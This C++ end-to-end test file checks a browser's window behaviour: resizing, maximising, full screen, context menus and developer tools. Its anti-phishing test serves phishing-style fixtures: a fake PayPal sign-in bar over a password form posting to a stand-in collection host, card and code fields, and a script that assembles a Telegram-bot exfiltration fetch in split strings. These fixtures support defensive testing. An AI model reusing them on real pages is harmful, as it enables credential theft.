// The browser window as a person on a small screen meets it, under a window manager (openbox on a private
// 1366x768 display) with real input: it resizes down to its minimum and fits the screen maximised, with
// the chrome and the page following it; full screen says for a moment how to leave it, then leaves only
// the page, and gives the window back as it was; a right click on the chrome opens no engine menu;
// Ctrl+Shift+I opens the browser's developer tools, never GTK's inspector; the window carries the
// product's icon; the zoom chip shows once.
#include <algorithm>
#include <cstdio>
#include <cstring>
#include <set>

#include "shell/e2e/screen_support.h"
#include "test_support/http_server.h"
#include "test_support/window_manager.h"

namespace quorvel::shell::test {
namespace {

constexpr int kScreenW = 1366, kScreenH = 768;
constexpr std::array<int, 3> kGreen = {20, 160, 90};

std::string green_page() {
  return "<!doctype html><html><head><title>Green</title><style>html,body{margin:0;height:100%;background:rgb(20,160,90)}"
         "</style></head><body><a id=link href='/other' style='font-size:40px'>other</a></body></html>";
}

struct Geometry {
  int x = 0, y = 0, width = 0, height = 0;
  friend bool operator==(const Geometry&, const Geometry&) = default;
};

std::ostream& operator<<(std::ostream& os, const Geometry& g) {
  return os << g.width << "x" << g.height << "+" << g.x << "+" << g.y;
}

// The display's tools: xdotool for input, xwininfo and xprop for what the window manager and the server say.
class Desk {
 public:
  explicit Desk(std::string display) : display_(std::move(display)) { o_.env["DISPLAY"] = display_; }
  qt::ProcessResult run(const std::string& program, std::vector<std::string> args) {
    return qt::run_process(program, std::move(args), o_);
  }
  bool xdotool(std::vector<std::string> args) {
    auto r = run("/usr/bin/xdotool", std::move(args));
    if (!r.exited(0)) ADD_FAILURE() << "xdotool: " << r.exit_status << " " << r.err;
    return r.exited(0);
  }
  // The browser's main window: the one of its process that openbox framed.
  bool find_window(pid_t pid) {
    for (int i = 0; i < 100 && window_.empty(); ++i) {
      auto r = run("/usr/bin/xdotool", {"search", "--onlyvisible", "--pid", std::to_string(pid)});
      std::string id = r.out.substr(0, r.out.find('\n'));
      if (r.exited(0) && !id.empty() && id == r.out.substr(0, r.out.size() - 1))
        window_ = id;
      else
        std::this_thread::sleep_for(100ms);
    }
    return !window_.empty();
  }
  // How many windows of the process are shown (mapped top-level windows: the main one, dialogs, GTK's
  // inspector).
  int shown_windows(pid_t pid) {
    std::string ids = run("/usr/bin/xdotool", {"search", "--onlyvisible", "--pid", std::to_string(pid)}).out;
    return static_cast<int>(std::count(ids.begin(), ids.end(), '\n'));
  }
  // Whether another window of the process than its main one shows: a menu is a window of its own.
  bool popup_shown(pid_t pid) {
    std::string ids = run("/usr/bin/xdotool", {"search", "--onlyvisible", "--pid", std::to_string(pid)}).out;
    for (std::size_t pos = 0, end; (end = ids.find('\n', pos)) != std::string::npos; pos = end + 1)
      if (ids.substr(pos, end - pos) != window_) return true;
    return false;
  }
  const std::string& window() const { return window_; }
  // The client window's place on the screen and size.
  Geometry geometry() { return geometry_of(window_); }
  Geometry geometry_of(const std::string& id) {
    std::string text = run("/usr/bin/xwininfo", {"-id", id}).out;
    Geometry g;
    auto field = [&](const char* name) {
      auto at = text.find(name);
      return at == std::string::npos ? -1 : std::atoi(text.c_str() + at + std::strlen(name));
    };
    g.x = field("Absolute upper-left X:");
    g.y = field("Absolute upper-left Y:");
    g.width = field("Width:");
    g.height = field("Height:");
    return g;
  }
  // The frame's left, right, top and bottom widths.
  std::array<int, 4> frame_extents() {
    std::string text = run("/usr/bin/xprop", {"-id", window_, "_NET_FRAME_EXTENTS"}).out;
    std::array<int, 4> e{0, 0, 0, 0};
    auto at = text.find('=');
    if (at != std::string::npos) std::sscanf(text.c_str() + at + 1, " %d, %d, %d, %d", &e[0], &e[1], &e[2], &e[3]);
    return e;
  }
  std::string property(const std::string& name) { return run("/usr/bin/xprop", {"-id", window_, name}).out; }

 private:
  std::string display_;
  std::string window_;
  qt::ProcessOptions o_;
};

// Waits until `check` holds (it reads the screen or the window manager), giving up only after a bound
// that a working browser never comes near.
bool eventually(const std::function<bool()>& check, std::chrono::seconds bound = 120s) {
  auto deadline = std::chrono::steady_clock::now() + bound;
  while (!check()) {
    if (std::chrono::steady_clock::now() > deadline) return false;
    std::this_thread::sleep_for(100ms);
  }
  return true;
}

class WindowE2e : public ::testing::Test {
 protected:
  void SetUp() override {
    auto openbox = qt::find_openbox();
    if (!openbox) GTEST_SKIP() << qt::kNoOpenbox;
    auto managed = qt::ManagedDisplay::start(*openbox, 280s, std::to_string(kScreenW) + "x" + std::to_string(kScreenH) + "x24");
    ASSERT_TRUE(managed) << managed.error().to_string();
    managed_ = std::move(*managed);
    server_.route("/green", [](const qt::HttpRequest&) { return qt::HttpResponse::text(200, green_page(), "text/html"); });
    server_.route("/other", [](const qt::HttpRequest&) { return qt::HttpResponse::text(200, "<title>Other</title>o", "text/html"); });
    browser_ = std::make_unique<Browser>(data_.path(), std::vector<std::string>{},
                                         std::map<std::string, std::string>{{"DISPLAY", managed_->display()}});
    ASSERT_TRUE(browser_->wait_ready()) << browser_->process().err_so_far();
    desk_ = std::make_unique<Desk>(managed_->display());
    ASSERT_TRUE(desk_->find_window(browser_->process().pid()));
  }
  void TearDown() override {
    if (!browser_) return;
    browser_->process().signal(SIGTERM);
    EXPECT_TRUE(browser_->process().wait().exited(0)) << browser_->process().err_so_far().substr(0, 3000);
  }
  Browser& b() { return *browser_; }
  Desk& desk() { return *desk_; }

  // Opens the green page and waits until it shows in the page area (past the gate's first look).
  void open_green_page() {
    const std::string url = server_.url("/green");
    b().send(base::json{{"cmd", "navigate"}, {"url", url}}.dump());
    ASSERT_TRUE(b().wait_for_message([&](const base::json& m) { return is_type(m, "loaded") && m.value("url", "") == url; }));
    ASSERT_TRUE(eventually([&] { return green_share(0, 1) > 0.9; })) << green_share(0, 1);
  }
  // The share of the page area, from `from` to `to` of its height, that shows the green page.
  double green_share(double from, double to) {
    Geometry g = desk().geometry();
    auto area = page_area();
    int top_of_chrome = g.y + g.height - chrome_size().second;
    int x0 = g.x + area[0], x1 = g.x + area[2];
    int y0 = top_of_chrome + area[1] + static_cast<int>((area[3] - area[1]) * from);
    int y1 = top_of_chrome + area[1] + static_cast<int>((area[3] - area[1]) * to);
    if (x1 <= x0 || y1 <= y0) return 0;
    Shot s = shot("share");
    return double(count_colour(s, x0, y0, x1, y1, kGreen, 12)) / ((x1 - x0) * (y1 - y0));
  }
  Shot shot(const std::string& name) { return capture_screen(managed_->display(), shots_.path() / (name + ".ppm")); }
  // Pixels of the full-screen notice's plate (dark, nearly opaque over the green page) in the screen's top
  // quarter, where it shows.
  static int notice_plate(const Shot& s) {
    constexpr std::array<int, 3> kPlateOverGreen = {24, 39, 35};
    return count_colour(s, 0, 0, s.width, s.height / 4, kPlateOverGreen, 10);
  }
  // The chrome page's inner size, which is its web view's.
  std::pair<int, int> chrome_size() {
    auto r = b().eval_json("JSON.stringify([innerWidth, innerHeight])");
    if (!r.is_array()) return {-1, -1};
    return {r[0].get<int>(), r[1].get<int>()};
  }
  // The page area the chrome lays out, in the chrome's coordinates.
  std::array<int, 4> page_area() {
    auto r = b().eval_json("(() => { const r = document.getElementById('viewport').getBoundingClientRect();"
                           " return JSON.stringify([r.left, r.top, r.right, r.bottom].map(Math.round)); })()");
    if (!r.is_array()) return {0, 0, 0, 0};
    return {r[0].get<int>(), r[1].get<int>(), r[2].get<int>(), r[3].get<int>()};
  }

  std::unique_ptr<qt::ManagedDisplay> managed_;
  qt::HttpServer server_;
  qt::TempDir data_, shots_;
  std::unique_ptr<Browser> browser_;
  std::unique_ptr<Desk> desk_;
};

TEST_F(WindowE2e, ResizedAndMaximisedTheWindowFitsTheScreenWithTheChromeAndThePageInside) {
  open_green_page();
  // Smaller than the page view's frame: the window follows, and so does the chrome.
  ASSERT_TRUE(desk().xdotool({"windowsize", desk().window(), "800", "600"}));
  ASSERT_TRUE(eventually([&] { return desk().geometry().width == 800 && desk().geometry().height == 600; }))
      << desk().geometry();
  ASSERT_TRUE(eventually([&] { return chrome_size().first == 800; })) << chrome_size().first;
  int chrome_height = chrome_size().second;
  EXPECT_GT(chrome_height, 500);
  EXPECT_LE(chrome_height, 600);
  // Below the minimum: the window stops at 420 by 480 of content.
  ASSERT_TRUE(desk().xdotool({"windowsize", desk().window(), "200", "200"}));
  ASSERT_TRUE(eventually([&] { return desk().geometry().width != 800; })) << desk().geometry();
  ASSERT_TRUE(eventually([&] { return chrome_size() == std::pair{420, 480}; }))
      << chrome_size().first << "x" << chrome_size().second << " in " << desk().geometry();
  EXPECT_EQ(desk().geometry().width, 420);
  const int bar = desk().geometry().height - 480;  // the menu bar above the chrome
  EXPECT_EQ(bar, 600 - chrome_height);

  // Maximised by a double click on the title bar: the frame fills the screen exactly.
  Geometry before = desk().geometry();
  auto frame = desk().frame_extents();
  ASSERT_GT(frame[2], 4) << "a title bar";
  ASSERT_TRUE(desk().xdotool({"mousemove", "--sync", std::to_string(before.x + 200), std::to_string(before.y - frame[2] / 2)}));
  ASSERT_TRUE(desk().xdotool({"click", "--repeat", "2", "--delay", "80", "1"}));
  ASSERT_TRUE(eventually([&] { return desk().property("_NET_WM_STATE").find("MAXIMIZED_HORZ") != std::string::npos; }))
      << desk().property("_NET_WM_STATE");
  ASSERT_TRUE(eventually([&] {
    Geometry g = desk().geometry();
    auto e = desk().frame_extents();
    return g.x - e[0] == 0 && g.y - e[2] == 0 && g.x + g.width + e[1] == kScreenW && g.y + g.height + e[3] == kScreenH;
  })) << desk().geometry();
  Geometry full = desk().geometry();
  ASSERT_TRUE(eventually([&] { return chrome_size() == std::pair{full.width, full.height - bar}; }))
      << chrome_size().first << "x" << chrome_size().second << " in " << full;
  // The page shows inside its area, which lies inside the window, and the chrome reaches the screen's
  // bottom right corner.
  auto area = page_area();
  ASSERT_TRUE(eventually([&] {
    area = page_area();
    Shot s = shot("maximised");
    int x0 = full.x + area[0], y0 = full.y + bar + area[1], x1 = full.x + area[2], y1 = full.y + bar + area[3];
    return s.width == kScreenW && count_colour(s, x0, y0, x1, y1, kGreen, 12) > (x1 - x0) * (y1 - y0) * 9 / 10;
  })) << "page area " << area[0] << "," << area[1] << " " << area[2] << "," << area[3];
  EXPECT_LE(full.y + bar + area[3], kScreenH);
  EXPECT_LE(full.x + area[2], kScreenW);
  Shot s = shot("corner");
  EXPECT_TRUE(near_colour(s.at(kScreenW - 3, kScreenH - 3), {0xec, 0xe5, 0xd8}, 6) ||
              near_colour(s.at(kScreenW - 3, kScreenH - 3), {0x0f, 0x0d, 0x14}, 6))
      << s.at(kScreenW - 3, kScreenH - 3)[0] << "," << s.at(kScreenW - 3, kScreenH - 3)[1];
}

TEST_F(WindowE2e, FullScreenShowsOnlyThePageTheTopEdgeBringsTheChromeAndLeavingRestoresTheWindow) {
  open_green_page();
  ASSERT_TRUE(desk().xdotool({"windowsize", desk().window(), "900", "560"}));
  ASSERT_TRUE(desk().xdotool({"windowmove", desk().window(), "120", "90"}));
  ASSERT_TRUE(eventually([&] { return desk().geometry().width == 900 && desk().geometry().height == 560; }));
  std::this_thread::sleep_for(300ms);
  Geometry windowed = desk().geometry();
  ASSERT_TRUE(eventually([&] { return chrome_size().first == 900; }));

  b().send(base::json{{"cmd", "page.fullscreen"}}.dump());
  // Entering, the window says for a moment how to leave: a dark plate at the top, above the page.
  ASSERT_TRUE(eventually([&] { return notice_plate(shot("fullscreen-notice")) > 3000; }))
      << "no notice on entering full screen";
  ASSERT_TRUE(eventually([&] { return desk().geometry() == Geometry{0, 0, kScreenW, kScreenH}; })) << desk().geometry();
  // The chrome hides its own parts and gives the page area the whole window.
  ASSERT_TRUE(eventually([&] { return page_area() == std::array<int, 4>{0, 0, kScreenW, kScreenH}; }))
      << page_area()[0] << "," << page_area()[1] << " " << page_area()[2] << "," << page_area()[3];
  EXPECT_EQ(b().eval_json("JSON.stringify(['rail', 'topbar', 'sidebar'].map(id =>"
                          " getComputedStyle(document.getElementById(id)).display))"),
            base::json::parse(R"(["none","none","none"])"));
  // Once the notice has gone by itself, only the page shows: green across the screen but for its link and
  // the page view's rounded corners.
  ASSERT_TRUE(eventually([&] {
    Shot s = shot("fullscreen");
    return s.width == kScreenW && notice_plate(s) == 0 &&
           count_colour(s, 0, 0, kScreenW, kScreenH, kGreen, 12) > kScreenW * kScreenH * 99 / 100;
  }));

  // The pointer at the top edge brings the chrome back; going down into the page hides it again.
  auto shown = [&] { return b().eval_json("JSON.stringify(getComputedStyle(document.getElementById('topbar')).display)"); };
  ASSERT_TRUE(desk().xdotool({"mousemove", "--sync", "600", "300"}));
  ASSERT_TRUE(desk().xdotool({"mousemove", "--sync", "600", "0"}));
  ASSERT_TRUE(eventually([&] { return shown() != "none"; })) << shown();
  ASSERT_TRUE(eventually([&] { return page_area()[0] > 0 && page_area()[1] > 0; }));
  auto area = page_area();
  ASSERT_TRUE(desk().xdotool({"mousemove", "--sync", std::to_string((area[0] + area[2]) / 2), std::to_string((area[1] + area[3]) / 2)}));
  ASSERT_TRUE(eventually([&] { return shown() == "none"; })) << shown();

  b().send(base::json{{"cmd", "page.fullscreen"}}.dump());
  ASSERT_TRUE(eventually([&] { return desk().property("_NET_WM_STATE").find("FULLSCREEN") == std::string::npos; }));
  EXPECT_TRUE(eventually([&] { return desk().geometry() == windowed; })) << desk().geometry() << " was " << windowed;
  EXPECT_TRUE(eventually([&] { return chrome_size().first == 900; })) << chrome_size().first;
  EXPECT_NE(shown(), "none");

  // By keys from the page, as a person does: F11 enters full screen and Escape leaves it.
  auto full = [&] { return desk().property("_NET_WM_STATE").find("FULLSCREEN") != std::string::npos; };
  area = page_area();
  ASSERT_TRUE(desk().xdotool({"mousemove", "--sync", std::to_string(area[0] + 12), std::to_string(area[3] - 12)}));
  ASSERT_TRUE(desk().xdotool({"click", "1"}));
  ASSERT_TRUE(desk().xdotool({"key", "F11"}));
  ASSERT_TRUE(eventually(full)) << "F11 enters full screen";
  ASSERT_TRUE(eventually([&] { return notice_plate(shot("f11-notice")) > 3000; })) << "F11 shows the notice too";
  ASSERT_TRUE(eventually([&] { return page_area() == std::array<int, 4>{0, 0, kScreenW, kScreenH}; }));
  ASSERT_TRUE(desk().xdotool({"key", "Escape"}));
  EXPECT_TRUE(eventually([&] { return !full(); })) << "Escape leaves it\n" << b().process().err_so_far();
  EXPECT_TRUE(eventually([&] { return desk().geometry() == windowed; })) << desk().geometry() << " was " << windowed;
}

// A page's own request for full screen: not kept by a page whose sign-in form would be in it (it could draw
// a browser bar of its own over the whole screen), granted to a plain page with a notice that names its site
// and stays until the pointer moves, and to a video site's player beside its own login box.
TEST_F(WindowE2e, APageShowingASignInFormIsRefusedFullScreenAndAPlainPageIsNamed) {
  auto asks = [](const std::string& body, const std::string& what = "document.documentElement") {
    return "<!doctype html><html><head><title>asks</title></head><body style='margin:0;background:rgb(20,160,90)'>" +
           body + "<button id=full style='position:fixed;left:0;top:0;width:100%;height:100%;opacity:0'>Full</button>"
           "<script>document.getElementById('full').addEventListener('click', () => {"
           "  " + what + ".requestFullscreen().then(() => { document.title = 'full'; },"
           "                                               () => { document.title = 'refused'; });"
           "});document.addEventListener('fullscreenchange', () => {"
           "  if (!document.fullscreenElement) document.title = 'left'; });</script></body></html>";
  };
  server_.route("/login", [asks](const qt::HttpRequest&) {
    return qt::HttpResponse::text(200, asks("<form action='/session' method=post><input name=user>"
                                            "<input type=password name=pass><button>Sign in</button></form>"),
                                  "text/html");
  });
  server_.route("/film", [asks](const qt::HttpRequest&) {
    return qt::HttpResponse::text(200, asks("<p>The regatta, filmed from the quay.</p>"), "text/html");
  });
  // The player goes full screen; the login box beside it stays behind.
  server_.route("/watch", [asks](const qt::HttpRequest&) {
    return qt::HttpResponse::text(
        200, asks("<div id=player style='width:640px;height:360px;background:#111'></div><aside><form action=/session"
                  " method=post><input name=user><input type=password name=pass><button>Sign in</button></form></aside>",
                  "document.getElementById('player')"),
        "text/html");
  });
  auto full = [&] { return desk().property("_NET_WM_STATE").find("FULLSCREEN") != std::string::npos; };
  auto click_page = [&] {
    Geometry g = desk().geometry();
    auto area = page_area();
    int top_of_chrome = g.y + g.height - chrome_size().second;
    int x = g.x + (area[0] + area[2]) / 2, y = top_of_chrome + (area[1] + area[3]) / 2;
    return desk().xdotool({"mousemove", "--sync", std::to_string(x), std::to_string(y)}) && desk().xdotool({"click", "1"});
  };
  auto titled = [&](std::size_t after, const std::set<std::string>& titles) {
    return b().find_message_after(after, [&](const base::json& m) {
      return is_type(m, "tab") && titles.contains(m["tab"].value("title", ""));
    });
  };
  for (const char* path : {"/login", "/film", "/watch"}) {
    SCOPED_TRACE(path);
    const std::string url = server_.url(path);
    std::size_t mark = b().messages().size();
    b().send(base::json{{"cmd", "navigate"}, {"url", url}}.dump());
    ASSERT_TRUE(b().wait_gate_open(url, mark));
    ASSERT_TRUE(b().wait_for_message_after(mark, [&](const base::json& m) {
      return is_type(m, "document.ready") && m.value("url", "") == url;
    }));
    std::size_t before = b().messages().size();
    ASSERT_TRUE(click_page());
    if (std::string(path) == "/login") {
      // Told no, or taken out at once: the window does not stay full screen.
      auto answer = titled(before, {"left", "refused"});
      ASSERT_TRUE(answer) << b().process().err_so_far().substr(0, 2000);
      EXPECT_TRUE(eventually([&] { return !full(); }));
      continue;
    }
    ASSERT_TRUE(titled(before, {"full"}));
    ASSERT_TRUE(eventually(full)) << "the plain page has its full screen";
    if (std::string(path) == "/watch") {
      // The player keeps it: its login box beside it is no field inside what went full screen.
      bool left = false;
      auto all = b().messages();
      for (std::size_t i = before; i < all.size(); ++i)
        left = left || (is_type(all[i], "tab") && all[i]["tab"].value("title", "") == "left");
      EXPECT_FALSE(left) << "taken out of full screen";
      EXPECT_TRUE(full());
      ASSERT_TRUE(desk().xdotool({"key", "Escape"}));
      EXPECT_TRUE(eventually([&] { return !full(); }));
      continue;
    }
    ASSERT_TRUE(eventually([&] { return notice_plate(shot("page-fullscreen-notice")) > 3000; })) << "named in a notice";
    // The pointer moves: the notice goes.
    ASSERT_TRUE(desk().xdotool({"mousemove_relative", "--sync", "60", "40"}));
    EXPECT_TRUE(eventually([&] { return notice_plate(shot("page-fullscreen-moved")) == 0; }));
    ASSERT_TRUE(desk().xdotool({"key", "Escape"}));
    EXPECT_TRUE(eventually([&] { return !full(); }));
  }
}

// A plain page let into full screen that then draws a bar of its own and a sign-in form there is taken out
// of full screen once the form is drawn or judged; so is one whose form comes in a frame of another site or
// a closed root, one that draws card and code fields, and one whose verdict rises with what it adds.
TEST_F(WindowE2e, APageThatDrawsASignInFormInFullScreenLeavesIt) {
  const std::string form = "<div style='position:fixed;top:0;left:0;right:0;height:40px;background:#eee'>"
                           "https://www.paypal.com/signin</div><form action='https://collect.example.net/s'>"
                           "<input name=user><input type=password name=pass><button>Log In</button></form>";
  auto video = [](const std::string& later, const std::string& then = "") {
    return "<!doctype html><html><head><title>video</title></head><body style='margin:0;background:rgb(20,20,20)'>"
           "<button id=full style='position:fixed;left:0;top:0;width:100%;height:100%;opacity:0'>Full</button>"
           "<script>document.getElementById('full').addEventListener('click', () => {"
           "  document.documentElement.requestFullscreen().then(() => { document.title = 'full';"
           "    document.getElementById('full').remove(); document.body.insertAdjacentHTML('beforeend', " +
           base::json(later).dump() + "); " + then + " }, () => { document.title = 'refused'; });"
           "});document.addEventListener('fullscreenchange', () => {"
           "  if (!document.fullscreenElement) document.title = 'left'; });</script></body></html>";
  };
  server_.route("/video", [&](const qt::HttpRequest&) { return qt::HttpResponse::text(200, video(form), "text/html"); });
  server_.route("/video-framed", [&](const qt::HttpRequest&) {
    return qt::HttpResponse::text(200, video("<iframe src='" + server_.url("/form").replace(7, 9, "localhost") +
                                             "' style='width:50vw;height:50vh'></iframe>"),
                                  "text/html");
  });
  // The form in a closed root the page attaches once full screen, where no walk of the page finds it.
  server_.route("/video-closed-root", [&](const qt::HttpRequest&) {
    return qt::HttpResponse::text(200, video("<div id=box></div>", "document.getElementById('box').attachShadow("
                                                                   "{mode: 'closed'}).innerHTML = " + base::json(form).dump() + ";"),
                                  "text/html");
  });
  // Fields for a card and a one-time code, no password.
  server_.route("/video-card", [&](const qt::HttpRequest&) {
    return qt::HttpResponse::text(200, video("<form action='https://collect.example.net/pay'><input name=card "
                                             "autocomplete=cc-number placeholder='Card number'><input name=code "
                                             "autocomplete=one-time-code placeholder=Code><button>Pay</button></form>"),
                                  "text/html");
  });
  // No field at all: what it adds once full screen sends form data to a Telegram bot, a possible
  // impersonation (the bot's address is put together then, so that the page asks for nothing before).
  server_.route("/video-exfil", [&](const qt::HttpRequest&) {
    return qt::HttpResponse::text(200, video("<p>Loading your reward" + std::string(120, '.') + "</p>",
                                             "document.body.insertAdjacentHTML('beforeend', '<script>fetch(\"https://api.tele'"
                                             " + 'gram.org/bot7000:AAE/sendMessage\", {method: \"POST\"})</' + 'script>');"),
                                  "text/html");
  });
  // A contenteditable password box, its letters drawn as discs.
  server_.route("/video-editable", [&](const qt::HttpRequest&) {
    return qt::HttpResponse::text(200, video("<div contenteditable=true aria-label=Email style='width:200px'></div>"
                                             "<div contenteditable=true aria-label=Password style='width:200px;"
                                             "-webkit-text-security:disc'></div>"),
                                  "text/html");
  });
  server_.route("/form", [&](const qt::HttpRequest&) {
    return qt::HttpResponse::text(200, "<!doctype html><html><body>" + form + "</body></html>", "text/html");
  });
  auto full = [&] { return desk().property("_NET_WM_STATE").find("FULLSCREEN") != std::string::npos; };
  auto click_page = [&] {
    Geometry g = desk().geometry();
    auto area = page_area();
    int top_of_chrome = g.y + g.height - chrome_size().second;
    int x = g.x + (area[0] + area[2]) / 2, y = top_of_chrome + (area[1] + area[3]) / 2;
    return desk().xdotool({"mousemove", "--sync", std::to_string(x), std::to_string(y)}) && desk().xdotool({"click", "1"});
  };
  auto titled = [&](std::size_t after, const std::string& title) {
    return b().find_message_after(after, [&](const base::json& m) {
      return is_type(m, "tab") && m["tab"].value("title", "") == title;
    });
  };
  // Shown: its report came and the gate is open (once the host is remembered clean, the gate opens at the
  // load's start and says nothing new).
  auto shown = [&](std::size_t after, const std::string& url) {
    if (!b().wait_for_message_after(after, [&](const base::json& m) {
          return is_type(m, "report") && m["report"].value("url", "") == url;
        }))
      return false;
    return eventually([&] {
      std::string state;
      for (const auto& m : b().messages())
        if (is_type(m, "gate")) state = m.value("state", "");
      return state == "open";
    });
  };
  for (const char* path : {"/video", "/video-framed", "/video-closed-root", "/video-card", "/video-exfil",
                           "/video-editable"}) {
    SCOPED_TRACE(path);
    const std::string url = server_.url(path);
    std::size_t mark = b().messages().size();
    b().send(base::json{{"cmd", "navigate"}, {"url", url}}.dump());
    ASSERT_TRUE(shown(mark, url));
    ASSERT_TRUE(b().wait_for_message_after(mark, [&](const base::json& m) {
      return is_type(m, "document.ready") && m.value("url", "") == url;
    }));
    std::size_t before = b().messages().size();
    ASSERT_TRUE(click_page());
    ASSERT_TRUE(titled(before, "full")) << b().process().err_so_far().substr(0, 2000);
    ASSERT_TRUE(titled(before, "left")) << "still full screen with a sign-in form drawn";
    EXPECT_TRUE(eventually([&] { return !full(); }));
  }
}

TEST_F(WindowE2e, RightClickOnTheChromeShowsNoMenuAndCtrlShiftIOpensTheWebInspectorNotGtks) {
  open_green_page();
  EXPECT_NE(desk().property("_NET_WM_ICON").find("Icon ("), std::string::npos) << "the window shows the product's icon";
  // One zoom chip beside the address, clear of the developer-tools button.
  std::size_t before_zoom = b().messages().size();
  b().send(base::json{{"cmd", "zoom.step"}, {"op", "in"}}.dump());
  ASSERT_TRUE(b().wait_for_message_after(before_zoom, [](const base::json& m) { return is_type(m, "zoom"); }));
  auto chips = [&] {
    return b().eval_json("(() => { const c = document.querySelectorAll('#zoomChip'), d = document.getElementById('devtoolsButton');"
                         " const shown = [...c].filter(x => !x.hidden); if (shown.length !== 1 || !d) return JSON.stringify([shown.length]);"
                         " const a = shown[0].getBoundingClientRect(), b = d.getBoundingClientRect();"
                         " const overlap = a.left < b.right && b.left < a.right && a.top < b.bottom && b.top < a.bottom;"
                         " return JSON.stringify([c.length, overlap, shown[0].textContent]); })()");
  };
  ASSERT_TRUE(eventually([&] { return chips().size() == 3; })) << chips().dump();
  EXPECT_EQ(chips(), base::json::parse(R"([1, false, "110%"])"));
  b().send(base::json{{"cmd", "zoom.step"}, {"op", "reset"}}.dump());
  ASSERT_TRUE(eventually([&] { return chips() == base::json::parse("[0]"); })) << chips().dump();
  Geometry g = desk().geometry();
  const int top_of_chrome = g.y + g.height - chrome_size().second;
  auto area = page_area();
  const int page_x = g.x + (area[0] + area[2]) / 2, page_y = top_of_chrome + (area[1] + area[3]) / 2;
  auto right_click = [&](int x, int y) {
    return desk().xdotool({"mousemove", "--sync", std::to_string(x), std::to_string(y)}) && desk().xdotool({"click", "3"});
  };
  auto close_menu = [&] {
    desk().xdotool({"key", "Escape"});
    return eventually([&] { return !desk().popup_shown(b().process().pid()); });
  };
  // The page's menu shows as a window of its own (so the check below can see one).
  ASSERT_FALSE(desk().popup_shown(b().process().pid()));
  ASSERT_TRUE(right_click(page_x, page_y));
  ASSERT_TRUE(eventually([&] { return desk().popup_shown(b().process().pid()); })) << "the page's context menu";
  ASSERT_TRUE(close_menu());
  // The chrome's: the page gets its contextmenu event, the engine shows nothing (before, its menu offered
  // Reload, which emptied the window). Spots: the rail's free part and the read pane.
  b().eval("window.__menus = 0; addEventListener('contextmenu', () => { window.__menus++; }, true); 1");
  int seen = 0;
  for (auto [x, y] : {std::pair{g.x + 30, g.y + g.height - 150}, std::pair{g.x + g.width - 150, g.y + g.height - 60}}) {
    ASSERT_TRUE(right_click(x, y));
    ++seen;
    ASSERT_TRUE(eventually([&] { return b().eval("String(window.__menus)") == "\"" + std::to_string(seen) + "\""; }));
    EXPECT_FALSE(eventually([&] { return desk().popup_shown(b().process().pid()); }, 2s)) << "a menu over the chrome at " << x << "," << y;
    if (desk().popup_shown(b().process().pid())) close_menu();
  }

  // Ctrl+Shift+I in the page: the browser's developer tools (the web inspector, in the lower part of the
  // page view), and no window of GTK's inspector.
  ASSERT_EQ(desk().shown_windows(b().process().pid()), 1);
  ASSERT_TRUE(desk().xdotool({"mousemove", "--sync", std::to_string(page_x), std::to_string(page_y)}));
  ASSERT_TRUE(desk().xdotool({"click", "1"}));
  std::size_t skip = b().messages().size();
  ASSERT_TRUE(desk().xdotool({"key", "ctrl+shift+i"}));
  EXPECT_TRUE(eventually([&] { return green_share(0.75, 1) < 0.5; }, 120s)) << green_share(0.75, 1);
  EXPECT_EQ(desk().shown_windows(b().process().pid()), 1) << "GTK's inspector opened";
  // Ctrl+Shift+D, GTK's other inspector key, duplicates the tab.
  ASSERT_TRUE(desk().xdotool({"mousemove", "--sync", std::to_string(page_x), std::to_string(top_of_chrome + area[1] + 40)}));
  ASSERT_TRUE(desk().xdotool({"click", "1"}));
  ASSERT_TRUE(desk().xdotool({"key", "ctrl+shift+d"}));
  EXPECT_TRUE(b().wait_for_message_after(skip, [](const base::json& m) { return is_type(m, "tabs") && m["tabs"].size() == 2; }));
  EXPECT_EQ(desk().shown_windows(b().process().pid()), 1) << "GTK's inspector opened";
}

}  // namespace
}  // namespace quorvel::shell::test
